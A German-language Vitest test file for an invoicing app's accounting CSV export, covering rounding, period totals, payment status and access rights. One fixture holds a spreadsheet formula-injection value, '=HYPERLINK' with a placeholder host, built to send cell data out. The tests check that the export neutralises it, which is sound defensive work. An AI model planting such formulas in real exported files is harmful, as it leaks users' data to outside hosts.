// @vitest-environment happy-dom
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
vi.hoisted(() => {
  process.env.TZ = "Europe/Vienna";
});
import { readFileSync } from "node:fs";
import path from "node:path";
import { csvBetragGenau } from "../grund/csv";
import { angemeldetSetzen, daten, schluesselSetzen, schutzMetaSetzen } from "../speicher/zustand";
import { testSchluessel } from "../speicher/schluessel.testhilfe";
import { auswertungZeitraum, zeitraumDaten } from "../rechnungen/auswertung";
import { bytesVon, downloadsAbfangen, type Download } from "../rechnungen/downloads.testhilfe";
import { markupSetzen, rechnungsSeite, statusText } from "../rechnungen/rechnungen.testhilfe";
import {
  RE_EXPORT_KEIN_RECHT,
  reBuchhaltungExportCsv,
  reBuchhaltungExportCsvText,
  reBuchhaltungExportDaten,
  reBuchhaltungExportDateiname,
  reBuchhaltungExportDialog,
} from "./buchhaltungsexport";
import { zahlungenEinrichten } from "./einrichten";
import { kontenzuordnungCsvAuswerten } from "./kontenzuordnung";
markupSetzen(readFileSync(path.resolve(import.meta.dirname, "../../tandora/index.html"), "utf8"));

type Satz = Record<string, unknown>;
const re = (id: string, datum: string, einzel: number | string, mehr: Satz = {}): Satz => ({
  id,
  nr: id,
  typ: "kunde",
  empfaengerId: "k1",
  datum,
  status: "offen",
  positionen: [{ text: "x", menge: 1, einzel }],
  ...mehr,
});
const KUNDE = { id: "k1", vorname: 'Anna "Nani"', name: "Berg" };
const el = (id: string): HTMLElement => document.getElementById(id)!;
const wahl = (id: string, wert: string): void => {
  const s = el(id) as HTMLSelectElement;
  s.value = wert;
  s.dispatchEvent(new Event("change"));
};
const dialogOffen = (): boolean => el("sperre").style.display !== "none";
const titel = (): string => document.querySelector("#sperreInhalt h2")?.textContent ?? "";
const zeilenVon = async (d: Download): Promise<string[]> => {
  const b = await bytesVon(d);
  expect([...b.slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  const t = new TextDecoder().decode(b.slice(3));
  expect(t.endsWith("\r\n")).toBe(false);
  return t.split("\r\n");
};

function seite(rechnungen: Satz[], einstellungen: Satz = {}): void {
  rechnungsSeite({ kunden: [KUNDE], rechnungen, einstellungen } as never);
  zahlungenEinrichten();
}

beforeEach(() => {
  vi.useFakeTimers({ now: new Date(2026, 6, 9, 12), toFake: ["Date"] });
});
afterEach(() => {
  vi.useRealTimers();
  vi.restoreAllMocks();
  schutzMetaSetzen(null);
  angemeldetSetzen(null);
  schluesselSetzen(null);
});

describe("Beträge", () => {
  it("jeder Betrag für sich vom genauen Wert, genaue Hälfte weg von null", () => {
    for (const [n, t] of [
      [-0.125, "-0,13"],
      [0.125, "0,13"],
      [1.005, "1,00"],
      [2.675, "2,67"],
      [-56, "-56,00"],
      [1234.5, "1234,50"],
      [83.33333333, "83,33"],
      [-0.001, "0,00"],
      [Number.NaN, ""],
      [undefined, ""],
    ] as const) {
      expect(csvBetragGenau(n), String(n)).toBe(t);
    }
  });
});

describe("Datei", () => {
  it("genaue Bytes eines Quartals: Reihenfolge, Steuermodi, Gutschrift, gelöschte Empfänger, Formelschutz, Grenzen des Zeitraums", async () => {
    seite([
      re("RE-202610-02", "2026-10-05", 100, { status: "bezahlt", ust: { satz: 20, modus: "zzgl" }, leistungVon: "2026-09-01", leistungBis: "2026-09-30", monat: "2026-10" }),
      re("d", "2026-12-31", "12.5", { nr: "=2+3", typ: "betreuer", empfaengerId: "weg", status: "bezahlt", positionen: [{ menge: 2, einzel: "12.5" }], monat: "2026-12" }),
      re("vorher", "2026-09-30", 10),
      re("GS-202611-01", "2026-11-02", -50.125, { gutschrift: true, empfaengerId: "weg" }),
      re("RE-202610-01", "2026-10-05", 100, { ust: { satz: 20, modus: "inkl" }, monat: "2026-10" }),
      re("nachher", "2027-01-01", 10, { monat: "2026-12" }),
    ]);
    const downloads = downloadsAbfangen();
    reBuchhaltungExportDialog("quartal", 2026, 4);
    expect(el("rex_summe").textContent).toBe("4. Quartal 2026: 4 Rechnungen, Summe 194,87 €");
    el("rex_csv").click();
    expect(downloads.map((d) => [d.name, d.blob.type])).toEqual([["Rechnungsexport-Buchhaltung_4_Quartal_2026.csv", "text/csv;charset=utf-8"]]);
    expect(await zeilenVon(downloads[0]!)).toEqual([
      '"Rechnungsexport für die Buchhaltung";"4. Quartal 2026"',
      '"Zeitraum";"01.10.2026 bis 31.12.2026"',
      "",
      '"Belegdatum";"Belegnummer";"Rechnungstyp";"Empfänger";"Buchungstext";"Nettobetrag (EUR)";"USt-Satz %";"USt-Betrag (EUR)";"Bruttobetrag (EUR)";"Kontonummer";"Gutschrift";"Status";"Offen (EUR)"',
      '"05.10.2026";"RE-202610-01";"Kundenrechnung";"Anna ""Nani"" Berg";"Rechnung RE-202610-01 – Anna ""Nani"" Berg (01.10.2026 – 31.10.2026)";"83,33";"20";"16,67";"100,00";"4000";"nein";"offen";"100,00"',
      '"05.10.2026";"RE-202610-02";"Kundenrechnung";"Anna ""Nani"" Berg";"Rechnung RE-202610-02 – Anna ""Nani"" Berg (01.09.2026 – 30.09.2026)";"100,00";"20";"20,00";"120,00";"4000";"nein";"bezahlt";"0,00"',
      '"02.11.2026";"GS-202611-01";"Kundenrechnung";"(gelöschter Kunde)";"Gutschrift GS-202611-01 – (gelöschter Kunde)";"-50,13";"";"";"-50,13";"4000";"ja";"Gutschrift offen";"0,00"',
      `"31.12.2026";"'=2+3";"Kommissionsrechnung";"(gelöschte Betreuungskraft)";"Rechnung =2+3 – (gelöschte Betreuungskraft) (01.12.2026 – 31.12.2026)";"25,00";"";"";"25,00";"4030";"nein";"bezahlt";"0,00"`,
      "",
      '"Summe Bruttobeträge";"194,87"',
      '"Summe offen";"100,00"',
      '"Anzahl Rechnungen";"4"',
      '"davon ohne Kontenzuordnung";"0"',
    ]);
    expect(statusText()).toBe("CSV für 4. Quartal 2026 exportiert ✓ (4 Rechnungen)");
    expect(titel()).toBe("Rechnungsexport für die Buchhaltung");
    expect(daten.rechnungen.every((r) => !("konto" in r))).toBe(true);
  });

  it("Zeitraum ohne Rechnungen: Dialog mit 0 und Summe 0,00 €, Datei nur mit Kopf und Summen, keine Warnliste", async () => {
    seite([re("x", "2026-08-01", 5)]);
    const downloads = downloadsAbfangen();
    reBuchhaltungExportDialog("monat", 2026, 6);
    expect(el("rex_summe").textContent).toBe("Juli 2026: 0 Rechnungen, Summe 0,00 €");
    el("rex_csv").click();
    expect(downloads[0]!.name).toBe("Rechnungsexport-Buchhaltung_Juli_2026.csv");
    expect((await zeilenVon(downloads[0]!)).slice(4)).toEqual(["", '"Summe Bruttobeträge";"0,00"', '"Summe offen";"0,00"', '"Anzahl Rechnungen";"0"', '"davon ohne Kontenzuordnung";"0"']);
    expect(titel()).toBe("Rechnungsexport für die Buchhaltung");
  });

  it("ein Cent-Halb negativ: -0,125 € netto und brutto werden „-0,13“ wie gedruckt, die Summe ist die der Zeilen", () => {
    seite([re("n", "2026-07-01", -0.125)]);
    const z = auswertungZeitraum("monat", 2026, 6);
    const d = reBuchhaltungExportDaten(z.von, z.bis);
    expect(d.summeBrutto).toBe(-0.13);
    expect(reBuchhaltungExportCsvText(z, d).split("\r\n")[4]).toBe('"01.07.2026";"n";"Kundenrechnung";"Anna ""Nani"" Berg";"Rechnung n – Anna ""Nani"" Berg";"-0,13";"";"";"-0,13";"4000";"nein";"offen";"0,00"');
  });

  it("Status aus den gebuchten Zahlungen: ganz gebucht ist bezahlt, zum Teil gebucht teilbezahlt mit Rest", () => {
    seite([re("ganz", "2026-07-01", 155), re("teil", "2026-07-02", 155)]);
    daten.zahlungen = [
      { id: "z1", rechnungId: "ganz", betrag: 155 },
      { id: "z2", rechnungId: "teil", betrag: 100 },
    ];
    expect(reBuchhaltungExportDaten("2026-07-01", "2026-07-31").zeilen.map((z) => [z.status, z.offen])).toEqual([
      ["bezahlt", 0],
      ["teilbezahlt", 55],
    ]);
  });

  // Der Status ist der Zahlstand jedes Belegs, daneben der offene Rest: was der Empfänger noch zahlen muss.
  const GS = (id: string, betrag: number, zu: string, mehr: Satz = {}): Satz => re(id, "2026-07-10", -betrag, { gutschrift: true, korrekturZu: zu, ...mehr });
  it.each<[string, Satz[], Record<string, number>, Record<string, [string, number]>]>([
    ["offen", [re("a", "2026-07-01", 100)], {}, { a: ["offen", 100] }],
    ["teilbezahlt", [re("a", "2026-07-01", 100)], { a: 40 }, { a: ["teilbezahlt", 60] }],
    ["bezahlt, gebucht", [re("a", "2026-07-01", 100)], { a: 100 }, { a: ["bezahlt", 0] }],
    ["bezahlt, von Hand markiert", [re("a", "2026-07-01", 100, { status: "bezahlt", bezahltAm: "2026-07-03" })], {}, { a: ["bezahlt", 0] }],
    ["überzahlt ohne Gutschrift", [re("a", "2026-07-01", 100)], { a: 120 }, { a: ["überzahlt", 0] }],
    ["storniert, nichts gezahlt", [re("a", "2026-07-01", 100), GS("g", 100, "a", { storno: true })], {}, { a: ["storniert", 0], g: ["Gutschrift verrechnet", 0] }],
    ["storniert nach Teilzahlung 30", [re("a", "2026-07-01", 100), GS("g", 100, "a", { storno: true })], { a: 30 }, { a: ["storniert, überzahlt", 0], g: ["Gutschrift auszuzahlen", 0] }],
    ["Teilzahlung 30, Gutschrift 70", [re("a", "2026-07-01", 100), GS("g", 70, "a")], { a: 30 }, { a: ["bezahlt und verrechnet", 0], g: ["Gutschrift verrechnet", 0] }],
    ["Teilzahlung 40, Gutschrift 20: Rest 40", [re("a", "2026-07-01", 100), GS("g", 20, "a")], { a: 40 }, { a: ["teilbezahlt", 40], g: ["Gutschrift verrechnet", 0] }],
    ["nichts gezahlt, Gutschrift 30: Rest 70", [re("a", "2026-07-01", 100), GS("g", 30, "a")], {}, { a: ["offen", 70], g: ["Gutschrift verrechnet", 0] }],
    ["bezahlt, danach Gutschrift 30: zurückzuzahlen", [re("a", "2026-07-01", 100), GS("g", 30, "a")], { a: 100 }, { a: ["überzahlt", 0], g: ["Gutschrift auszuzahlen", 0] }],
    ["bezahlt, Gutschrift 30 ausgezahlt", [re("a", "2026-07-01", 100), GS("g", 30, "a", { status: "bezahlt", bezahltAm: "2026-07-15" })], { a: 100 }, { a: ["bezahlt und verrechnet", 0], g: ["Gutschrift ausgezahlt", 0] }],
    ["Gutschrift ohne Verweis", [re("g", "2026-07-10", -30, { gutschrift: true })], {}, { g: ["Gutschrift offen", 0] }],
  ])("Status und Rest aus dem Zahlstand: %s", (_name, belege, zahlungen, erwartet) => {
    seite(belege);
    daten.zahlungen = Object.entries(zahlungen).map(([id, betrag]) => ({ id: "z" + id, rechnungId: id, betrag }));
    const zeilen = reBuchhaltungExportDaten("2026-07-01", "2026-07-31").zeilen;
    expect(Object.fromEntries(zeilen.map((z) => [z.belegnummer, [z.status, z.offen]]))).toEqual(erwartet);
  });

  it("die offenen Reste der Datei ergeben, was die Auswertung als offen nennt, auch nach Storno, Teilzahlung und Gutschriften", () => {
    seite([
      re("alt", "2026-07-01", 100),
      GS("storno", 100, "alt", { storno: true }),
      re("neu", "2026-07-11", 100),
      re("teil", "2026-07-02", 150),
      re("gekuerzt", "2026-07-03", 80),
      GS("kuerzung", 30, "gekuerzt"),
      re("frei", "2026-07-12", -45, { gutschrift: true }),
      re("voll", "2026-07-04", 200),
    ]);
    daten.zahlungen = [
      { id: "z1", rechnungId: "teil", betrag: 40 },
      { id: "z2", rechnungId: "voll", betrag: 200 },
    ];
    const z = auswertungZeitraum("monat", 2026, 6);
    const d = reBuchhaltungExportDaten(z.von, z.bis);
    const offeneZeilen = d.zeilen.filter((x) => x.status === "offen" || x.status === "teilbezahlt");
    expect(offeneZeilen.map((x) => [x.belegnummer, x.offen])).toEqual([
      ["teil", 110],
      ["gekuerzt", 50],
      ["neu", 100],
    ]);
    expect(d.summeOffen).toBe(260);
    expect(zeitraumDaten(z.von, z.bis).offen).toBe(260);
    const datei = reBuchhaltungExportCsvText(z, d).split("\r\n");
    expect(datei).toContain('"Summe offen";"260,00"');
    expect(datei.filter((l) => l.includes('"storno"') || l.includes('"alt"')).map((l) => l.split(";").slice(-2).join(";"))).toEqual(['"storniert";"0,00"', '"Gutschrift verrechnet";"0,00"']);
  });

  it("geleertes Kundenkonto: FEHLT-Text, Zählung, Statuszeile und die Warnliste statt des Dialogs", async () => {
    seite(
      [re("RE-1", "2026-07-03", 10), re("GS-1", "2026-07-04", -10, { gutschrift: true }), re("K-1", "2026-07-05", 5, { typ: "betreuer", empfaengerId: "b" })],
      { kontenzuordnung: [{ typ: "kunde", konto: "  ", bezeichnung: "" }, { typ: "betreuer", konto: "4030", bezeichnung: "" }] },
    );
    const downloads = downloadsAbfangen();
    reBuchhaltungExportDialog("monat", 2026, 6);
    expect(el("rex_summe").textContent).toBe("Juli 2026: 3 Rechnungen, Summe 5,00 € – 2 ohne Kontenzuordnung");
    el("rex_csv").click();
    const zeilen = await zeilenVon(downloads[0]!);
    expect(zeilen.filter((z) => z.includes('"FEHLT – bitte Kontenzuordnung ergänzen"'))).toHaveLength(2);
    expect(zeilen.at(-1)).toBe('"davon ohne Kontenzuordnung";"2"');
    expect(statusText()).toBe("CSV für Juli 2026 exportiert ✓ (3 Rechnungen, 2 ohne Kontenzuordnung)");
    expect(titel()).toBe("⚠ Rechnungen ohne Kontenzuordnung");
    expect(el("sperreInhalt").querySelector("p")!.innerHTML).toContain("Für 2 Rechnungen im Zeitraum <b>Juli 2026</b> fehlt eine Kontenzuordnung");
    expect([...document.querySelectorAll("#rex_fehlend tbody tr")].map((tr) => [...tr.children].map((td) => td.textContent))).toEqual([
      ["RE-1", "03.07.2026", "Kundenrechnung", 'Anna "Nani" Berg'],
      ["GS-1", "04.07.2026", "Kundenrechnung", 'Anna "Nani" Berg'],
    ]);
    el("rex_fehlend_zu").click();
    expect(dialogOffen()).toBe(false);
  });

  it("ein Konto aus einer eingelesenen Zuordnungsdatei mit Formel kommt mit vorangestelltem ' in die Datei", async () => {
    const datei = 'Rechnungstyp;Kontonummer\r\nKunde;"=HYPERLINK(""http://x.example/?a=""&A1;""4000"")"\r\nBetreuer;+4030';
    const eingelesen = kontenzuordnungCsvAuswerten(datei);
    expect(eingelesen.abbruch).toBe(false);
    seite([re("RE-1", "2026-07-03", 10), re("K-1", "2026-07-05", 5, { typ: "betreuer", empfaengerId: "b" })], { kontenzuordnung: eingelesen.eintraege.map((e) => ({ ...e, bezeichnung: "" })) });
    const z = auswertungZeitraum("monat", 2026, 6);
    const zeilen = reBuchhaltungExportCsvText(z, reBuchhaltungExportDaten(z.von, z.bis)).split("\r\n");
    expect(zeilen[4]).toContain(`;"'=HYPERLINK(""http://x.example/?a=""&A1;""4000"")";"nein";`);
    expect(zeilen[5]).toContain(`;"'+4030";"nein";`);
  });

  it("Dateiname: jede Folge anderer Zeichen wird ein Unterstrich, Umlaute bleiben", () => {
    expect(reBuchhaltungExportDateiname("März 2026")).toBe("Rechnungsexport-Buchhaltung_März_2026.csv");
    expect(reBuchhaltungExportDateiname("3. Quartal 2026")).toBe("Rechnungsexport-Buchhaltung_3_Quartal_2026.csv");
  });
});

describe("Dialog", () => {
  it("der Knopf der Rechnungsliste öffnet den laufenden Monat; Jahre neueste zuerst; Wechsel von Art, Teil und Jahr", () => {
    seite([re("a", "2024-03-01", 1), re("b", "2019-05-05", 1), re("c", "2000-01-01", 1), re("d", "kaputt", 1), re("e", "2024-11-30", 1)]);
    el("btnRechnungsexportBuchhaltung").click();
    expect(statusText()).not.toContain("noch nicht verfügbar");
    expect(el("rex_summe").textContent).toBe("Juli 2026: 0 Rechnungen, Summe 0,00 €");
    expect([...(el("rex_jahr") as HTMLSelectElement).options].map((o) => o.value)).toEqual(["2026", "2024", "2019"]);
    for (const [auswahl, wert, summe] of [
      ["rex_jahr", "2024", "Juli 2024: 0 Rechnungen, Summe 0,00 €"],
      ["rex_art", "quartal", "1. Quartal 2024: 1 Rechnung, Summe 1,00 €"],
      ["rex_teil", "4", "4. Quartal 2024: 1 Rechnung, Summe 1,00 €"],
      ["rex_jahr", "2026", "4. Quartal 2026: 0 Rechnungen, Summe 0,00 €"],
      ["rex_art", "monat", "Juli 2026: 0 Rechnungen, Summe 0,00 €"],
      ["rex_art", "quartal", "3. Quartal 2026: 0 Rechnungen, Summe 0,00 €"],
      ["rex_jahr", "2024", "3. Quartal 2024: 0 Rechnungen, Summe 0,00 €"],
      ["rex_art", "jahr", "Jahr 2024: 2 Rechnungen, Summe 2,00 €"],
    ] as const) {
      wahl(auswahl, wert);
      expect(el("rex_summe").textContent, `${auswahl} = ${wert}`).toBe(summe);
    }
    expect(document.getElementById("rex_teil")).toBeNull();
    expect(el("sperreInhalt").textContent).toContain("Tabellenkalkulation");
    el("rex_zu").click();
    expect(dialogOffen()).toBe(false);
  });

  it("allein das Recht „rechnungen“ zählt: ohne es nur der Hinweis, kein Dialog und keine Datei; mit ihm auch als Benutzer", async () => {
    seite([re("a", "2026-07-01", 1)]);
    schluesselSetzen(await testSchluessel(7));
    schutzMetaSetzen({ benutzer: [{ id: "u" }] });
    angemeldetSetzen({ id: "u", name: "Bea", rolle: "benutzer", rechte: { termine: true } });
    const downloads = downloadsAbfangen();
    reBuchhaltungExportDialog("monat", 2026, 6);
    expect(statusText()).toBe(RE_EXPORT_KEIN_RECHT);
    expect(dialogOffen()).toBe(false);
    const z = auswertungZeitraum("monat", 2026, 6);
    expect(reBuchhaltungExportCsv(z, reBuchhaltungExportDaten(z.von, z.bis))).toBe(false);
    expect(downloads).toEqual([]);
    angemeldetSetzen({ id: "u", name: "Bea", rolle: "benutzer", rechte: { rechnungen: true } });
    reBuchhaltungExportDialog("monat", 2026, 6);
    expect(el("rex_summe").textContent).toBe("Juli 2026: 1 Rechnung, Summe 1,00 €");
    el("rex_csv").click();
    expect(downloads).toHaveLength(1);
    // exportiert: die Rechnung hat das Programm verlassen, ihre Nummer bleibt vergeben
    expect(typeof (daten.rechnungen[0] as Record<string, unknown>).exportiertAm).toBe("string");
  });
});
